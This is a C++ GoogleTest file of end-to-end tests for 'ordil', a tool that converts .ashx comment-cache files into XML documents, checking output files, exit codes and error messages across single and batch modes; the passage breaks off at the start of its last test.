// Runs the real ordil executable in a temporary folder and checks the whole
// output file, the exit status and what it printed.
#include <algorithm>
#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <string>
#include <thread>
#include <vector>

#include <gtest/gtest.h>

#include "platform/code_page.h"
#include "platform/failure_message.h"
#include "platform/file_name.h"
#include "text/quote.h"
#include "tests/process.h"
#include "tests/test_support.h"
#include "tools/cache_builder.h"

namespace ordil {
namespace {

using testing::bytes;
using testing::expectedHead;
using testing::readFile;
using testing::TempDir;
using testing::writeFile;

namespace fs = std::filesystem;

// What the failure message puts on standard error (on Windows it is a
// message box instead).
const std::string kFailureLine =
    platform::kFailureMessageOnStderr
        ? "ordil: ashxファイルの解析に失敗しました。\n"
          "作者にこのファイルを提示すると解決できるかもしれません。\n"
        : "";

// Console streams are text streams on Windows, ending lines in CR LF.
std::string consoleText(std::string text) {
  // Removes only the CR of each CR LF pair, searching from the start on every pass. "a\r\nb"
  // becomes "a\nb", while a lone CR, as in "a\rb", is left as it is.
  for (size_t at; (at = text.find("\r\n")) != std::string::npos;) text.erase(at, 1);
  return text;
}

// The executable under test; ORDIL_EXE overrides the one built beside the
// tests (used to run them from a copy as another user).
std::string ordilExe() {
  // The environment variable wins when it is set. Otherwise the path compiled into the tests is
  // used.
  const char* exe = std::getenv("ORDIL_EXE");
  return exe != nullptr ? exe : ORDIL_EXE;
}

// Whether ordil was built with the sanitizers, which reserve more address
// space than any limit here allows.
constexpr bool kSanitized = ORDIL_SANITIZED;

// out and err serve comparisons of printed lines. bytes serves comparisons of a document sent to
// standard output, which must match byte for byte.
struct Outcome {
  int status;
  std::string out, err;  // as lines: a console's CR LF read as LF
  std::string bytes;     // standard output as written (a document)
};

// Each test object owns its own TempDir, so the files that write() makes and that entries() lists
// belong to that test alone.
class EndToEnd : public ::testing::Test {
 protected:
  // Runs ordil with the arguments, standard input read from stdinPath
  // (empty: an empty input).
  Outcome ordil(std::vector<std::string> args, const std::string& stdinPath = "") {
    // The executable goes first so that the vector is the argument list exactly as the new process
    // receives it.
    args.insert(args.begin(), ordilExe());
    testing::ProcessOptions options;
    options.stdinPath = stdinPath;
    const testing::ProcessResult p = testing::runProcess(args, options);
    // The raw standard output is kept a second time, unfolded, as bytes for document comparisons.
    return {p.status, consoleText(p.out), consoleText(p.err), p.out};
  }

  // Returns the full path so that a test can pass the file straight to ordil and build expected
  // messages from it.
  std::string write(const std::string& name, const std::string& contents) {
    const std::string path = dir_.file(name);
    writeFile(path, contents);
    return path;
  }

  static std::string chat(unsigned no, const std::string& userId, unsigned vpos,
                          const std::string& mail, const std::string& text) {
    // Argument order is number, user id, vpos, mail, then text. vpos and mail are given as the
    // document shows them, not as the cache holds them.
    return testing::chatElement(no, userId, vpos, mail, text);
  }

  // The names in the test's folder, or in one inside it, sorted.
  std::vector<std::string> entries(const std::string& folder = "") const {
    std::vector<std::string> names;
    for (const auto& entry : fs::directory_iterator(dir_.path() / folder)) {
      names.push_back(entry.path().filename().string());
    }
    // Sorted because the order of a directory listing is unspecified, while tests compare against
    // literal lists in alphabetical order.
    std::sort(names.begin(), names.end());
    return names;
  }

  TempDir dir_;
};

TEST_F(EndToEnd, TypicalRunWritesDocumentBesideInput) {
  // vpos 995 and 1234 in the cache appear as 99 and 123: each is divided by ten and rounded down.
  // The mail gains " 184", so an empty mail becomes just "184". "<" and "&" in the text become the
  // numeric references &#60; and &#38;.
  const std::string input = write("678.ashx", tools::buildCacheFile({
      {"", "hello", 995, "abc"},
      {"shita red", "a<b&c", 1234, "user1"},
  }));
  // The second operand, 678, is the id written into the document's head. A successful run prints
  // nothing on either stream.
  const Outcome r = ordil({input, "678"});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(readFile(dir_.file("678.xml")),
            expectedHead("678") + chat(1, "abc", 99, "184", "hello") +
                chat(2, "user1", 123, "shita red 184", "a&#60;b&#38;c") + "</packet>");
}

TEST_F(EndToEnd, LongAndUnusualTextsConvert) {
  const std::string t200(200, 'a'), t300(300, 'b'), t1000(1000, 'c');
  const std::string input = write("1.ashx", tools::buildCacheFile({
      {"", t200, 0, "u"},
      {"", t300, 0, "u"},
      {"", t1000, 0, "u"},
      {"", "\tindented", 0, "u"},
      {"", "line\nfeed", 0, "u"},
  }));
  // The length bytes are the format's: C8 01 for 200, AC 02 for 300.
  const std::string file = readFile(input);
  // Offset 8 is where the first record begins, since an 8-byte file holds only a header (see
  // EightByteInputHoldsNoRecords). This shows that a text of 200 bytes needs a length of more than
  // one byte.
  ASSERT_EQ(file.substr(8, 3), bytes("\x00\xC8\x01"));
  const Outcome r = ordil({input});
  EXPECT_EQ(r.status, 0) << r.err;
  // The tab passes through unchanged, while a newline inside a text becomes CR LF in the document.
  EXPECT_EQ(readFile(dir_.file("1.xml")),
            expectedHead("0") + chat(1, "u", 0, "184", t200) + chat(2, "u", 0, "184", t300) +
                chat(3, "u", 0, "184", t1000) + chat(4, "u", 0, "184", "\tindented") +
                chat(5, "u", 0, "184", "line\r\nfeed") + "</packet>");
}

TEST_F(EndToEnd, NulInsideFieldCutsItThere) {
  // Every field of the first record carries a NUL, and the document shows each field only up to
  // it: "red 184", "hi" and "id". The second record still decodes in its place, so the stored
  // lengths, not the NULs, decide where each field ends in the file.
  const std::string input = write("n.ashx", tools::buildCacheFile({
      {bytes("red\x00" "junk"), bytes("hi\x00" "there"), 50, bytes("id\x00" "x")},
      {"", "next", 60, "v"},
  }));
  const Outcome r = ordil({input, "1"});
  EXPECT_EQ(r.status, 0) << r.err;
  // The id is 1, and vpos 50 and 60 become 5 and 6.
  EXPECT_EQ(readFile(dir_.file("n.xml")),
            expectedHead("1") + chat(1, "id", 5, "red 184", "hi") + chat(2, "v", 6, "184", "next") +
                "</packet>");
}

TEST_F(EndToEnd, CutThirdRecordKeepsTwoChatsAndReportsFailure) {
  std::string file = tools::buildCacheFile({{"", "one", 10, "a"}, {"", "two", 20, "b"}});
  // The size before the third record is appended is the byte offset at which that record starts,
  // which is the number the error message names.
  const size_t third = file.size();
  tools::appendRecord({"", "three", 30, "c"}, &file);
  // Dropping the last byte leaves the third record's user id short, so its decoding fails while
  // the two records before it are whole.
  file.pop_back();  // the user id is cut short
  const std::string input = write("cut.ashx", file);
  const Outcome r = ordil({input, "9"});
  EXPECT_EQ(r.status, 1);
  // The failure notice comes before the specific reason. The run exits 1, and the document still
  // holds the two whole chats followed by the foot.
  EXPECT_EQ(r.err, kFailureLine + "ordil: " + input + ": record at byte " + std::to_string(third) +
                       ": user id runs past the end of the data\n");
  EXPECT_EQ(readFile(dir_.file("cut.xml")),
            expectedHead("9") + chat(1, "a", 1, "184", "one") + chat(2, "b", 2, "184", "two") +
                "</packet>");
}

TEST_F(EndToEnd, MissingInputLeavesHeadAndFoot) {
  // The id -1 becomes 4294967295, which is 2^32 minus one, so the id wraps as an unsigned 32-bit
  // value. Even with no input, a document of head and foot is written, and the exit status 1
  // reports the failure.
  const Outcome r = ordil({dir_.file("missing.ashx"), "-1"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "ordil: " + dir_.file("missing.ashx") + ": cannot open: No such file or directory\n");
  EXPECT_EQ(readFile(dir_.file("missing.xml")), expectedHead("4294967295") + "</packet>");
}

TEST_F(EndToEnd, EightByteInputHoldsNoRecords) {
  const std::string input = write("8.ashx", "12345678");
  // Eight bytes make a complete conversion with no records, so the status is 0. "12abc" gives the
  // id 12: only the leading digits are used.
  const Outcome r = ordil({input, "12abc"});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(readFile(dir_.file("8.xml")), expectedHead("12") + "</packet>");
}

TEST_F(EndToEnd, ExistingOutputIsReplacedLeavingNothingBeside) {
  const std::string input = write("r.ashx", tools::buildCacheFile({}));
  // The 10000-byte old document is longer than the new one. The test checks that it is replaced
  // whole, leaving no stale tail, and that no temporary file stays beside it.
  write("r.xml", std::string(10000, 'x'));
  EXPECT_EQ(ordil({input}).status, 0);
  EXPECT_EQ(readFile(dir_.file("r.xml")), expectedHead("0") + "</packet>");
  EXPECT_EQ(entries(), (std::vector<std::string>{"r.ashx", "r.xml"}));
}

TEST_F(EndToEnd, MissingOutputFolderIsReported) {
  // The input's path has "ashx" first in a folder's name, and the document's path is derived by
  // replacing that first occurrence. The document therefore goes under xml/, which does not exist:
  // creating it fails, and the missing folder is not made.
  fs::create_directory(dir_.file("ashx"));
  const std::string input = write("ashx/1.ashx", tools::buildCacheFile({{"", "x", 0, "u"}}));
  const Outcome r = ordil({input});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "ordil: " + dir_.file("xml/1.ashx") + ": cannot create: No such file or directory\n");
  EXPECT_FALSE(fs::exists(dir_.file("xml")));
}

TEST_F(EndToEnd, WriteFailingPartWayIsReported) {
  if (platform::kWideFileNames || !fs::exists("/dev/full")) GTEST_SKIP() << "no /dev/full here";
  // Enough comments that the document is written in more than one block.
  const std::string input =
      write("full.ashx", tools::buildCacheFile(tools::randomRecords(1, 30000, tools::RandomMix::kRealistic)));
  // Through this link of the runner's own, the document is written to /dev/full, where writes fail
  // with "No space left on device". The 30000 records make the failure come only after some blocks
  // have been written.
  fs::create_symlink("/dev/full", dir_.file("full.xml"));
  const Outcome r = ordil({input});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "ordil: " + dir_.file("full.xml") + ": write failed: No space left on device\n");
}

TEST_F(EndToEnd, InputOf4GiBIsRefusedUnread) {
  const std::string input = write("huge.ashx", "");
  std::error_code error;
  // A sparse file of exactly 2^32 bytes. ordil refuses it from its size alone, reports the size,
  // exits 1 and still writes the empty document with id 0.
  fs::resize_file(input, uint64_t{1} << 32, error);  // sparse: no disk used
  if (error) GTEST_SKIP() << "cannot make a 4 GiB sparse file here: " << error.message();
  const Outcome r = ordil({input});
  // The input is removed right after the run, before the checks, so the file does not outlive the
  // test's use of it.
  fs::remove(input);
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "ordil: " + input + ": file is too large (4294967296 bytes); not converted\n");
  EXPECT_EQ(readFile(dir_.file("huge.xml")), expectedHead("0") + "</packet>");
}

TEST_F(EndToEnd, FolderGivenToTheSingleModeIsPointedToBatch) {
  // A folder named like a cache file still gets the head-and-foot document.
  fs::create_directory(dir_.file("d.ashx"));
  // A folder whose name contains "ashx" is treated as a single input. Opening it fails, so the run
  // exits 1 with a pointer to --batch, and the head-and-foot document is still written.
  const Outcome named = ordil({dir_.file("d.ashx")});
  EXPECT_EQ(named.status, 1);
  EXPECT_EQ(named.err, "ordil: " + dir_.file("d.ashx") + ": cannot open: Is a directory; ordil --batch " +
                           dir_.file("d.ashx") + " converts the cache files in it\n");
  EXPECT_EQ(readFile(dir_.file("d.xml")), expectedHead("0") + "</packet>");

  fs::create_directory(dir_.file("caches"));
  // A folder without "ashx" in its name gives no output name at all. That is a usage problem: exit
  // 2, with the same pointer to --batch.
  const Outcome plain = ordil({dir_.file("caches")});
  EXPECT_EQ(plain.status, 2);
  EXPECT_EQ(plain.err, "ordil: " + dir_.file("caches") + ": is a folder; ordil --batch " +
                           dir_.file("caches") + " converts the cache files in it\n");
}

TEST_F(EndToEnd, InputThatIsNoRegularFileIsReported) {
  if (platform::kWideFileNames || !fs::exists("/dev/null")) GTEST_SKIP() << "no /dev/null here";
  // A device has no size: read as empty, it would pass for a complete run.
  fs::create_symlink("/dev/null", dir_.file("dev.ashx"));
  // The link is followed when the input is opened, and the check applies to what the link leads
  // to, a device.
  const Outcome r = ordil({dir_.file("dev.ashx")});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "ordil: " + dir_.file("dev.ashx") + ": cannot open: not a regular file\n");
  EXPECT_EQ(readFile(dir_.file("dev.xml")), expectedHead("0") + "</packet>");
}

TEST_F(EndToEnd, UnreadableInputIsReported) {
  const std::string input = write("locked.ashx", tools::buildCacheFile({{"", "x", 0, "u"}}));
  fs::permissions(input, fs::perms::none);
  // Some users, such as root, open files whatever their mode. Where the file still opens, the
  // failure cannot be provoked, so the test is skipped.
  if (std::ifstream(input).is_open()) GTEST_SKIP() << "this user reads files without permission";
  const Outcome r = ordil({input});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "ordil: " + input + ": cannot open: Permission denied\n");
  EXPECT_EQ(readFile(dir_.file("locked.xml")), expectedHead("0") + "</packet>");
}

TEST_F(EndToEnd, InputUnderAFileIsReported) {
  if (platform::kWideFileNames) GTEST_SKIP() << "Windows reports this as a missing path";
  // "plain" is a regular file, so the path below it fails with "Not a directory" twice. The first
  // line is for reading the input and the second for creating plain/1.xml.
  const std::string input = write("plain", "") + "/1.ashx";
  const Outcome r = ordil({input});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "ordil: " + input + ": cannot open: Not a directory\n" +
                       "ordil: " + dir_.file("plain/1.xml") + ": cannot create: Not a directory\n");
}

TEST_F(EndToEnd, UsageErrorsExitTwoAndTouchNothing) {
  // With no arguments at all, ordil prints only the usage text and exits 2.
  const Outcome none = ordil({});
  EXPECT_EQ(none.status, 2);
  EXPECT_EQ(none.err, testing::kUsageText);

  const std::string upper = write("678.ASHX", tools::buildCacheFile({{"", "x", 0, "u"}}));
  // The search for "ashx" is case-sensitive, so 678.ASHX has no output name. The run exits 2 and
  // the folder still holds only the input.
  const Outcome noAshx = ordil({upper});
  EXPECT_EQ(noAshx.status, 2);
  EXPECT_EQ(noAshx.err, "ordil: " + upper + ": no \"ashx\" in the path; nothing converted\n");
  EXPECT_EQ(std::distance(fs::directory_iterator(dir_.path()), fs::directory_iterator()), 1);
}

TEST_F(EndToEnd, QuotedPathIsUnwrapped) {
  const std::string input = write("q.ashx", tools::buildCacheFile({{"", "x", 0, "u"}}));
  // The quotes around the path are removed before the file is opened.
  EXPECT_EQ(ordil({"\"" + input + "\""}).status, 0);
  EXPECT_TRUE(fs::exists(dir_.file("q.xml")));
  fs::remove(dir_.file("q.xml"));
  // With only a leading quote, only that quote is dropped and the rest of the path is kept whole.
  EXPECT_EQ(ordil({"\"" + input}).status, 0);  // no closing quote: nothing else dropped
  EXPECT_TRUE(fs::exists(dir_.file("q.xml")));
}

TEST_F(EndToEnd, NonUtf8PathBytesNameTheirFiles) {
  if (platform::kWideFileNames) GTEST_SKIP() << "file names are not bytes here";
  // On systems whose file names are bytes, name bytes that are not valid UTF-8 pass through
  // unchanged into the document's name.
  const std::string input = write("\xFF\xFE-678.ashx", tools::buildCacheFile({{"", "x", 0, "u"}}));
  EXPECT_EQ(ordil({input}).status, 0);
  EXPECT_TRUE(fs::exists(dir_.file("\xFF\xFE-678.xml")));
}

TEST_F(EndToEnd, FullyPercentEncodedPathConvertsTheSameFile) {
  const std::string input = write("pct 678.ashx", tools::buildCacheFile({{"", "x", 0, "u"}}));
  // The whole path is wrapped in %22, the escape of the double quote, so decoding must happen
  // before the quotes are unwrapped.
  std::string encoded = "%22";
  for (const char byte : input) {
    const auto c = static_cast<unsigned char>(byte);
    const char* hex = "0123456789ABCDEF";
    // Each byte becomes % and two uppercase hex digits: the high four bits, then the low four. For
    // example, '/' (0x2F) gives c >> 4 = 2 and c & 15 = 15, hence "%2F".
    encoded += {'%', hex[c >> 4], hex[c & 15]};
  }
  encoded += "%22";
  const Outcome r = ordil({encoded, "678"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(readFile(dir_.file("pct 678.xml")),
            expectedHead("678") + chat(1, "u", 0, "184", "x") + "</packet>");
}

TEST_F(EndToEnd, PercentEncodedKanaReachesItsFileUnderShiftJis) {
  if (platform::narrowCodePage() != 932) GTEST_SKIP() << "needs code page 932";
  const fs::path name = dir_.path() / fs::path(u"\u3042.ashx");
  writeFile(name, tools::buildCacheFile({{"", "x", 0, "u"}}));
  // The file is made through its wide name. The escapes in the argument must decode to bytes that
  // reach that same file even though the narrow code page is 932.
  const Outcome r = ordil({dir_.file("%E3%81%82.ashx"), "1"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(readFile(dir_.path() / fs::path(u"\u3042.xml")),
            expectedHead("1") + chat(1, "u", 0, "184", "x") + "</packet>");
}

TEST_F(EndToEnd, AshxInsideADoubleByteCharacterConvertsNothing) {
  if (platform::narrowCodePage() != 932) GTEST_SKIP() << "needs code page 932";
  // As the test's name says, the byte before "ashx" begins a double-byte character under code page
  // 932, so the path holds no "ashx" as characters. The run exits 2, and the empty folder shows
  // that not even a head-and-foot document was made.
  const Outcome r = ordil({dir_.file("\x83" "ashx")});
  EXPECT_EQ(r.status, 2);
  EXPECT_EQ(std::distance(fs::directory_iterator(dir_.path()), fs::directory_iterator()), 0);
}

TEST_F(EndToEnd, PercentSignThatIsNoEscapeIsKept) {
  const std::string input = write("100%.ashx", tools::buildCacheFile({{"", "x", 0, "u"}}));
  // The "%" here is followed by ".a", which is not two hex digits, so it stays a literal percent
  // sign in both names.
  const Outcome r = ordil({input});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_TRUE(fs::exists(dir_.file("100%.xml")));
}

TEST_F(EndToEnd, DecodedNulEndsThePath) {
  // %00 decodes to a NUL, and the path ends there. What is left, "a", has no "ashx", so the
  // message names "a" and the run exits 2.
  const Outcome r = ordil({"a%00b.ashx"});
  EXPECT_EQ(r.status, 2);
  EXPECT_EQ(r.err, "ordil: a: no \"ashx\" in the path; nothing converted\n");
}

// --- The batch mode --------------------------------------------------------

class Batch : public EndToEnd {
 protected:
  // A cache file of one comment whose text names the file.
  std::string cache(const std::string& name) {
    // Parent folders are made first. The single comment's text is the file's relative name and its
    // vpos is 10, shown as 1, so each document shows which cache it came from.
    fs::create_directories((dir_.path() / name).parent_path());
    return write(name, tools::buildCacheFile({{"", name, 10, "u"}}));
  }
  std::string documentFor(const std::string& text, const std::string& id) const {
    return expectedHead(id) + chat(1, "u", 1, "184", text) + "</packet>";
  }
  std::string read(const std::string& name) const { return readFile(dir_.file(name)); }
  // A name found inside a folder, as the batch prints it (with the
  // platform's own separators).
  std::string found(const std::string& relative) const {
    // make_preferred turns the relative name's '/' into the platform's separator to match how the
    // batch prints what it finds.
    return (dir_.path() / fs::path(relative).make_preferred()).string();
  }
};

TEST_F(Batch, ConvertsNamedFilesAndFoldersBesideTheirInputs) {
  cache("tree/678.ashx");
  cache("tree/sub/9.ashx");
  cache("tree/sm9.ashx");
  cache("tree/-1.ashx");
  cache("tree/ashx/1.ashx");  // beside it: ashx/1.xml
  write("tree/notes.txt", "not a cache file");
  cache("elsewhere/5.ashx");
  fs::create_directory(dir_.file("tree/empty"));
  const std::string named = cache("named/42.ashx");
  if (!platform::kWideFileNames) {
    // This link inside the tree leads to elsewhere/5.ashx. It is made only where links are tested,
    // and the walk must not follow it.
    fs::create_directory_symlink(dir_.file("elsewhere"), dir_.file("tree/link"));
  }
  // One folder and one named file. The batch reads ids from file names: "sm9" does not start with
  // a digit and gives 0, and "-1" gives 4294967295. The batch replaces "ashx" only in the file's
  // own name, so tree/ashx/1.ashx gets tree/ashx/1.xml, unlike the single mode, which replaces the
  // first "ashx" in the whole path. notes.txt, found inside the folder, is skipped silently.
  const Outcome r = ordil({"--batch", dir_.file("tree"), named});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(read("tree/678.xml"), documentFor("tree/678.ashx", "678"));
  EXPECT_EQ(read("tree/sub/9.xml"), documentFor("tree/sub/9.ashx", "9"));
  EXPECT_EQ(read("tree/sm9.xml"), documentFor("tree/sm9.ashx", "0"));
  EXPECT_EQ(read("tree/-1.xml"), documentFor("tree/-1.ashx", "4294967295"));
  EXPECT_EQ(read("tree/ashx/1.xml"), documentFor("tree/ashx/1.ashx", "1"));
  EXPECT_EQ(read("named/42.xml"), documentFor("named/42.ashx", "42"));
  EXPECT_FALSE(fs::exists(dir_.file("elsewhere/5.xml")));  // the link is not followed
  EXPECT_FALSE(fs::exists(dir_.file("tree/xml")));
  EXPECT_EQ(read("tree/notes.txt"), "not a cache file");
}

TEST_F(Batch, ProblemsAreReportedAndTheRestConverted) {
  cache("a/1.ashx");
  std::string cut = tools::buildCacheFile({{"", "one", 10, "a"}});
  // As in the single mode, the size before appending is the second record's start, which the
  // message names.
  const size_t second = cut.size();
  tools::appendRecord({"", "two", 20, "b"}, &cut);
  cut.pop_back();
  write("a/2.ashx", cut);
  cache("a/3.ashx");
  const std::string plain = write("plain.txt", "x");
  // A missing path and a named file without "ashx" are usage problems, so the status is 2 even
  // though the other files convert. In the batch, the failure notice comes last, after every
  // reason. In the single mode, it comes first.
  const Outcome r = ordil({"--batch", dir_.file("missing"), dir_.file("a"), plain});
  EXPECT_EQ(r.status, 2);
  EXPECT_EQ(r.err, "ordil: " + dir_.file("missing") + ": No such file or directory\n" +
                       "ordil: " + plain + ": no \"ashx\" in the file's name; not converted\n" +
                       "ordil: " + found("a/2.ashx") +
                       ": record at byte " + std::to_string(second) +
                       ": user id runs past the end of the data\n" + kFailureLine);
  EXPECT_EQ(read("a/1.xml"), documentFor("a/1.ashx", "1"));
  EXPECT_EQ(read("a/3.xml"), documentFor("a/3.ashx", "3"));
  // The cut file still gets a document holding its one whole comment.
  EXPECT_EQ(read("a/2.xml"), expectedHead("2") + chat(1, "a", 1, "184", "one") + "</packet>");

  // Without the usage problems, the incomplete file decides.
  EXPECT_EQ(ordil({"--batch", dir_.file("a")}).status, 1);
  // A folder without cache files is no problem.
  fs::create_directory(dir_.file("none"));
  const Outcome empty = ordil({"--batch", dir_.file("none")});
  EXPECT_EQ(empty.status, 0);
  EXPECT_EQ(empty.err, "");
}

TEST_F(Batch, UpdateConvertsOnlyWhatIsMissingOrOlder) {
  cache("u/1.ashx");
  cache("u/2.ashx");
  cache("u/3.ashx");
  ASSERT_EQ(ordil({"--batch", dir_.file("u")}).status, 0);
  // As after an interruption: one document missing, one cache newer than
  // its document, one document up to date (and marked, to see it is kept).
  fs::remove(dir_.file("u/1.xml"));
  // Times are set relative to the existing document so that the order never rests on the clock's
  // resolution. Cache 2 becomes an hour newer than its document, and document 3 two hours newer
  // than that.
  const auto now = fs::last_write_time(dir_.file("u/2.xml"));
  fs::last_write_time(dir_.file("u/2.ashx"), now + std::chrono::hours(1));
  write("u/3.xml", "kept");
  fs::last_write_time(dir_.file("u/3.xml"), now + std::chrono::hours(2));
  // Only 1 (missing) and 2 (older than its cache) are converted, and 3 is reported up to date. Its
  // content "kept" shows it was not rewritten.
  const Outcome r = ordil({"--batch", "--update", "--verbose", dir_.file("u")});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, found("u/1.ashx") + ": 1 comments\n" + found("u/2.ashx") + ": 1 comments\n" +
                       found("u/3.ashx") + ": up to date\n");
  EXPECT_EQ(read("u/1.xml"), documentFor("u/1.ashx", "1"));
  EXPECT_EQ(read("u/3.xml"), "kept");
}

// What a terminal shows of text written to it: "\r" returns to the line's
// start, later characters overwrite earlier ones, "\n" ends the line.
std::vector<std::string> shownLines(const std::string& text) {
  std::vector<std::string> lines;
  std::string line;
  size_t column = 0;
  for (const char c : text) {
    if (c == '\r') {
      column = 0;
    } else if (c == '\n') {
      // Trailing spaces are trimmed, so a line padded with spaces to blank out a longer earlier
      // line compares equal to its text.
      lines.push_back(line.substr(0, line.find_last_not_of(' ') + 1));
      line.clear();
      column = 0;
    } else {
      // A character at a column the line already reaches overwrites what is there, as a terminal
      // does after a carriage return.
      if (column < line.size()) line[column] = c; else line.push_back(c);
      ++column;
    }
  }
  // A last line with no line end counts only if it shows anything. The marker then makes a status
  // line left on screen fail the comparison.
  if (line.find_first_not_of(' ') != std::string::npos) lines.push_back(line + "<no line end>");
  return lines;
}

TEST_F(Batch, StatusLineOnATerminalGivesWayToLinesAndEndsInASummary) {
  if (platform::kWideFileNames) GTEST_SKIP() << "no pseudo-terminals here";
  // p/1.ashx is then overwritten with a file cut inside its first record, which starts at byte 8,
  // so it ends incomplete with 0 comments.
  for (int i = 0; i < 3; ++i) cache("p/" + std::to_string(i) + ".ashx");
  std::string cut = tools::buildCacheFile({{"", "one", 10, "a"}});
  cut.pop_back();
  write("p/1.ashx", cut);
  const std::string problem = "ordil: " + found("p/1.ashx") + ": record at byte 8: ";
  const std::string failure1 = "ordil: ashxファイルの解析に失敗しました。";
  const std::string failure2 = "作者にこのファイルを提示すると解決できるかもしれません。";
  const struct {
    std::vector<std::string> args;
    bool stdoutTerminal;
    std::vector<std::string> shown;
  } runs[] = {
      {{"--batch", "-j", "1", dir_.file("p")}, false,
       {"", "ordil: 3 files: 2 converted, 1 incomplete", failure1, failure2}},
      {{"--batch", "-v", "-j", "2", dir_.file("p")}, true,
       {found("p/0.ashx") + ": 1 comments", "", found("p/1.ashx") + ": incomplete, 0 comments",
        found("p/2.ashx") + ": 1 comments", "ordil: 3 files: 2 converted, 1 incomplete", failure1,
        failure2}},
      {{"--batch", "-u", "-v", dir_.file("p")}, true,
       {found("p/0.ashx") + ": up to date", "", found("p/1.ashx") + ": incomplete, 0 comments",
        found("p/2.ashx") + ": up to date",
        "ordil: 3 files: 0 converted, 1 incomplete, 2 up to date", failure1, failure2}},
  };
  // Standard error is always a terminal here, and standard output only where the run says so.
  // Every run has the incomplete file, so every run exits 1.
  for (const auto& run : runs) {
    SCOPED_TRACE(run.args[1]);
    testing::ProcessOptions terminal;
    terminal.stderrTerminal = true;
    terminal.stdoutTerminal = run.stdoutTerminal;
    std::vector<std::string> command = run.args;
    command.insert(command.begin(), ordilExe());
    const testing::ProcessResult r = testing::runProcess(command, terminal);
    EXPECT_EQ(r.status, 1);
    // Drawn at the first file, with the files listed so far.
    EXPECT_NE(r.err.find("\rordil: 1 of "), std::string::npos) << r.err;
    std::vector<std::string> shown = shownLines(r.err);
    // The problem's reason is the decoder's.
    const auto line = std::find_if(shown.begin(), shown.end(), [&](const std::string& l) {
      return l.rfind(problem, 0) == 0;
    });
    ASSERT_NE(line, shown.end()) << r.err;
    line->clear();
    EXPECT_EQ(shown, run.shown) << r.err;
  }
  // Not a terminal, not verbose: no status line and no summary.
  EXPECT_EQ(ordil({"--batch", dir_.file("p/0.ashx")}).err, "");
}

TEST_F(Batch, UsageErrorsExitTwo) {
  const struct {
    std::vector<std::string> args;
    std::string problem;
  } cases[] = {
      {{"--batch"}, "--batch needs a PATH"},
      {{"--batch", "-j", "0", "x"}, "jobs must be a whole number of at least 1: 0"},
      {{"--batch", "--jobs=two", "x"}, "jobs must be a whole number of at least 1: two"},
      {{"--batch", "-j"}, "-j needs a number"},
      {{"--batch", "--fast", "x"}, "unknown option --fast"},
      {{"-o", "out.xml", "--batch", "x"}, "--output does not go with --batch"},
      {{"--batch", "-d"}, "-d needs a folder"},
      {{"--batch", "--output-dir=", "x"}, "--output-dir needs a folder"},
      {{"--batch", "--check", "-d", "out", "x"}, "--check does not go with --output-dir"},
      {{"-d", "out", "-o", "y.xml", "x.ashx"}, "--output does not go with --output-dir"},
      {{"--check", "--output=y.xml", "x.ashx"}, "--check does not go with --output"},
      {{"--batch", "-j", "100000", "x"}, "jobs must be at most 64: 100000"},
      {{"-V", "x.ashx"}, "unknown option -V"},
      {{"--batch", "-uvx", "x"}, "unknown option -x"},
      {{"x.ashx", "-u"}, "--update goes with --batch"},
      {{"-v", "-o", "-", "x.ashx"}, "--verbose does not go with a document on standard output"},
  };
  for (const auto& c : cases) {
    const Outcome r = ordil(c.args);
    EXPECT_EQ(r.status, 2) << c.problem;
    // Only unknown-option problems add the pointer to --help, which comes after the usage text.
    const bool unknown = c.problem.starts_with("unknown option");
    EXPECT_EQ(r.err, "ordil: " + c.problem + "\n" + std::string(testing::kUsageText) +
                         (unknown ? "Try 'ordil --help' for the options.\n" : ""));
  }
}

TEST_F(Batch, OptionsGoAnywhereAndDroppedFilesConvertAsABatch) {
  const std::string one = cache("d/1.ashx");
  const std::string two = cache("d/2.ashx");
  const struct {
    std::vector<std::string> args;
    std::string out;
    std::vector<std::string> written;  // in d, besides the caches
  } cases[] = {
      {{one, "--check"}, "", {}},                                  // not a video id
      {{one, "-v"}, one + ": 1 comments\n", {"1.xml"}},
      {{"-v", one, "--check"}, one + ": 1 comments\n", {}},
      {{one, "-o", dir_.file("d/out.xml")}, "", {"out.xml"}},
      {{one, "-7"}, "", {"1.xml"}},                                 // a negative id
      {{one, two}, "", {"1.xml", "2.xml"}},                        // dropped on the program
      {{"-uv", "--batch", dir_.file("d")},
       found("d/1.ashx") + ": 1 comments\n" + found("d/2.ashx") + ": 1 comments\n",
       {"1.xml", "2.xml"}},
      {{dir_.file("d"), "--batch", "-j1"}, "", {"1.xml", "2.xml"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.args[0] + " " + c.args[1]);
    // Earlier cases' documents are removed so that written lists only what this case made.
    for (const char* name : {"1.xml", "2.xml", "out.xml"}) fs::remove(dir_.file(std::string("d/") + name));
    const Outcome r = ordil(c.args);
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.out, c.out);
    std::vector<std::string> written = entries("d");
    std::erase_if(written, [](const std::string& n) { return n.ends_with(".ashx"); });
    EXPECT_EQ(written, c.written);
  }
  // After the loop, d/1.xml comes from the last case, where the batch reads the id 1 from the
  // name.
  EXPECT_EQ(read("d/1.xml"), documentFor("d/1.ashx", "1"));  // the id from the name, as --batch reads it
  ordil({one, "-7"});
  // As a lone file, the operand "-7" is the id: 2^32 minus 7 is 4294967289.
  EXPECT_EQ(read("d/1.xml"), documentFor("d/1.ashx", "4294967289"));
}

TEST_F(Batch, FileListsAddToTheBatchAsOneList) {
  const std::string one = cache("l/a b/1.ashx");
  const std::string two = cache("l/2.ashx");
